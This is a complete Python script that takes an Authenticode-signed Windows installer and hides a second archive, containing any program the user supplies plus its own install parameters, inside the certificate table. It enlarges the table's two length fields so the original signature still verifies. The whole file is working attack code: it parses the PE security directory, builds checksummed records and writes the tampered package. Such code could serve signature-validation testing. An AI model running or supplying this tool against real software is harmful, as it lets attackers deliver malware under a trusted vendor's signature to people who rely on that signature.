#!/usr/bin/env python3
"""Does to a signed package what an attacker can do without breaking its signature.

The Authenticode digest covers neither the certificate-table entry of the image headers nor the
table itself. This grows both length fields (the security directory's size and the
WIN_CERTIFICATE's dwLength) and puts a second complete archive inside the table, behind the
signature: a stub entry, a file entry with another program, values of its own, a tail record.

smuggle_archive.py SIGNED_PACKAGE PROGRAM OUT [PARAMETERS]
The smuggled program is stored as Smuggled.exe; PARAMETERS (default /V"SMUGGLED=1") become the
smuggled "parameters" value.
"""
import hashlib
import struct
import sys


def record(content: bytes) -> bytes:
    return content + struct.pack("<I", len(content)) + hashlib.md5(content).digest()


def archive(program: bytes, parameters: bytes) -> bytes:
    return b"".join([
        record(b""), record(b"Kestor.exe"), record(b"stub"), record(b"stub"),
        record(program), record(b"Smuggled.exe"), record(b"installer32"), record(b"file"),
        record(b"%installer32%"), record(b"executable32"), record(b"value"),
        record(parameters), record(b"parameters"), record(b"value"),
        record(b"chunked-installer-tail"),
    ])


def security_entry(image: bytes) -> int:
    pe = struct.unpack_from("<I", image, 0x3C)[0]
    assert image[pe:pe + 4] == b"PE\0\0", "not a Windows executable"
    optional = pe + 24
    magic = struct.unpack_from("<H", image, optional)[0]
    return optional + {0x10B: 96, 0x20B: 112}[magic] + 4 * 8


def main() -> None:
    signed_path, program_path, out_path = sys.argv[1:4]
    parameters = (sys.argv[4] if len(sys.argv) > 4 else '/V"SMUGGLED=1"').encode()
    package = bytearray(open(signed_path, "rb").read())
    entry = security_entry(package)
    offset, size = struct.unpack_from("<II", package, entry)
    assert size > 0 and offset + size == len(package), "the package is not signed"
    extra = archive(open(program_path, "rb").read(), parameters)
    extra += bytes((8 - len(extra) % 8) % 8)
    struct.pack_into("<I", package, entry + 4, size + len(extra))
    # The table's first WIN_CERTIFICATE is the signature; its length now takes the archive in.
    dw_length = struct.unpack_from("<I", package, offset)[0]
    struct.pack_into("<I", package, offset, dw_length + len(extra))
    open(out_path, "wb").write(bytes(package) + extra)


if __name__ == "__main__":
    main()
